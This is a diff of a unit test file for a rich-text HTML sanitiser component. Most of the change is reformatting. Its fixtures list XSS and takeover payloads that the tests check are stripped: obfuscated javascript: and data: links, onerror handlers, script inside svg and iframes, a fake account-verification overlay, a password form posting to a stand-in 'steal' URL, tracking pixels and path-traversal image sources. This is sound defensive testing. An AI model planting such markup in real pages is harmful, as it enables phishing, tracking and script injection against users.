@@ -23,39 +23,77 @@ const VIEWS = [
 ]
 
 const OVERLAY =
-  '<a href="https://example.com/" style="position:fixed;inset:0;z-index:9999;background:#fff">账号异常，点此验证</a>' +
-  '<img src="https://example.com/t.gif">'
+  '<a href="https://example.com/" style="position:fixed;inset:0;z-index:9999;background:#fff">账号异常，点此验证</a>' + '<img src="https://example.com/t.gif">'
 
 /** Markup that tries to take over the page, run script or reach another site, and the text that stays. */
 const PAYLOADS = [
   { name: 'a page-covering outside link with a tracking picture', html: OVERLAY, text: '账号异常，点此验证' },
   { name: 'an onerror handler', html: '<img src="/uploads/a.png" onerror="window.hacked = 1"><p onclick="window.hacked = 1">点我</p>', text: '点我' },
   { name: 'a javascript: link', html: '<a href="javascript:window.hacked = 1">看看</a>', text: '看看' },
-  { name: 'an obfuscated javascript: link', html: '<a href="&#x4A;aVa&#x53;cRiPt&colon;window.hacked=1">看看</a><a href=" JaVa&#9;ScRiPt:window.hacked=1">再看</a>', text: '看看再看' },
+  {
+    name: 'an obfuscated javascript: link',
+    html: '<a href="&#x4A;aVa&#x53;cRiPt&colon;window.hacked=1">看看</a><a href=" JaVa&#9;ScRiPt:window.hacked=1">再看</a>',
+    text: '看看再看',
+  },
   { name: 'a data: link', html: '<a href="data:text/html,<script>parent.hacked=1</script>">打开</a>', text: '打开' },
   { name: 'a style element', html: '<style>body{display:none}*{background:url(https://example.com/s.gif)}</style><p>规则</p>', text: '规则' },
   { name: 'a script element', html: '<p>规则</p><script>window.hacked = 1</script>', text: '规则' },
   { name: 'a form', html: '<form action="https://example.com/steal"><input name="pwd" placeholder="密码"><button>提交</button></form>', text: '提交' },
-  { name: 'an iframe', html: '<iframe src="https://example.com/"></iframe><iframe srcdoc="<script>parent.hacked=1</script>"></iframe><p>详情</p>', text: '详情' },
+  {
+    name: 'an iframe',
+    html: '<iframe src="https://example.com/"></iframe><iframe srcdoc="<script>parent.hacked=1</script>"></iframe><p>详情</p>',
+    text: '详情',
+  },
   { name: 'a script inside svg', html: '<svg><script>window.hacked = 1</script><image href="https://example.com/t.gif"/></svg><p>详情</p>', text: '详情' },
-  { name: 'an outside picture', html: '<img src="https://example.com/t.gif"><img src="//example.com/t.gif"><img src="\\\\example.com/t.gif"><p>详情</p>', text: '详情' },
-  { name: 'a picture of another folder of this server', html: `<img src="${HERE}/api/v1/logout"><img src="/uploads/../api/v1/x"><img src="/uploads/%2e%2e/api/v1/x"><p>详情</p>`, text: '详情' },
-  { name: 'a srcset', html: '<img src="/uploads/a.png" srcset="https://example.com/t.gif 2x"><picture><source srcset="https://example.com/t.gif"><img src="/uploads/b.png"></picture>' },
-  { name: 'a CSS url() in a style attribute', html: '<p style="background:url(https://example.com/t.gif)">详情</p><table background="https://example.com/t.gif"><tr><td>表</td></tr></table>', text: '详情表' },
+  {
+    name: 'an outside picture',
+    html: '<img src="https://example.com/t.gif"><img src="//example.com/t.gif"><img src="\\\\example.com/t.gif"><p>详情</p>',
+    text: '详情',
+  },
+  {
+    name: 'a picture of another folder of this server',
+    html: `<img src="${HERE}/api/v1/logout"><img src="/uploads/../api/v1/x"><img src="/uploads/%2e%2e/api/v1/x"><p>详情</p>`,
+    text: '详情',
+  },
+  {
+    name: 'a srcset',
+    html: '<img src="/uploads/a.png" srcset="https://example.com/t.gif 2x"><picture><source srcset="https://example.com/t.gif"><img src="/uploads/b.png"></picture>',
+  },
+  {
+    name: 'a CSS url() in a style attribute',
+    html: '<p style="background:url(https://example.com/t.gif)">详情</p><table background="https://example.com/t.gif"><tr><td>表</td></tr></table>',
+    text: '详情表',
+  },
   { name: 'a base element', html: '<base href="https://example.com/"><img src="/uploads/a.png"><a href="/x">链接</a>', text: '链接' },
-  { name: 'a meta refresh', html: '<meta http-equiv="refresh" content="0;url=https://example.com/"><link rel="stylesheet" href="https://example.com/s.css"><p>详情</p>', text: '详情' },
-  { name: 'classes and ids that pick up app styles', html: '<div class="van-overlay" id="app" name="USER_INFO"><p class="detail__bar">详情</p></div>', text: '详情' },
-  { name: 'objects and media', html: '<object data="https://example.com/x"></object><embed src="https://example.com/x"><video poster="https://example.com/t.gif" src="https://example.com/v.mp4"></video><audio src="https://example.com/a.mp3"></audio><p>详情</p>', text: '详情' },
+  {
+    name: 'a meta refresh',
+    html: '<meta http-equiv="refresh" content="0;url=https://example.com/"><link rel="stylesheet" href="https://example.com/s.css"><p>详情</p>',
+    text: '详情',
+  },
+  {
+    name: 'classes and ids that pick up app styles',
+    html: '<div class="van-overlay" id="app" name="USER_INFO"><p class="detail__bar">详情</p></div>',
+    text: '详情',
+  },
+  {
+    name: 'objects and media',
+    html: '<object data="https://example.com/x"></object><embed src="https://example.com/x"><video poster="https://example.com/t.gif" src="https://example.com/v.mp4"></video><audio src="https://example.com/a.mp3"></audio><p>详情</p>',
+    text: '详情',
+  },
 ]
 
-const DANGEROUS = 'style, script, form, input, button, textarea, select, iframe, frame, svg, math, object, embed, video, audio, source, picture, base, meta, link'
+const DANGEROUS =
+  'style, script, form, input, button, textarea, select, iframe, frame, svg, math, object, embed, video, audio, source, picture, base, meta, link'
 
 /** Everything a cleaned view may hold: no styling or scripting attribute, this server's pictures, http(s) links. */
 function expectHarmless(root: Element) {
   expect(root.querySelectorAll(DANGEROUS)).toHaveLength(0)
   for (const element of Array.from(root.querySelectorAll('*'))) {
     const names = element.getAttributeNames()
-    expect(names.filter((name) => /^on|^(style|class|id|name|srcset|background|poster|action|formaction)$/i.test(name)), element.outerHTML).toEqual([])
+    expect(
+      names.filter((name) => /^on|^(style|class|id|name|srcset|background|poster|action|formaction)$/i.test(name)),
+      element.outerHTML,
+    ).toEqual([])
   }
   for (const img of Array.from(root.querySelectorAll('img'))) {
     const src = img.getAttribute('src')!
@@ -96,7 +134,9 @@ describe('rich-text view', () => {
   })
 
   it('turns a link that is not http(s) into its text', () => {
-    const wrapper = mount(FuRichText, { props: { html: '<p>请<a href="javascript:void(0)">点这里</a>查看</p><a>无地址</a><a href="mailto:a@example.com">写信</a>' } })
+    const wrapper = mount(FuRichText, {
+      props: { html: '<p>请<a href="javascript:void(0)">点这里</a>查看</p><a>无地址</a><a href="mailto:a@example.com">写信</a>' },
+    })
     expect(wrapper.findAll('a')).toHaveLength(0)
     expect(wrapper.text()).toBe('请点这里查看无地址写信')
   })
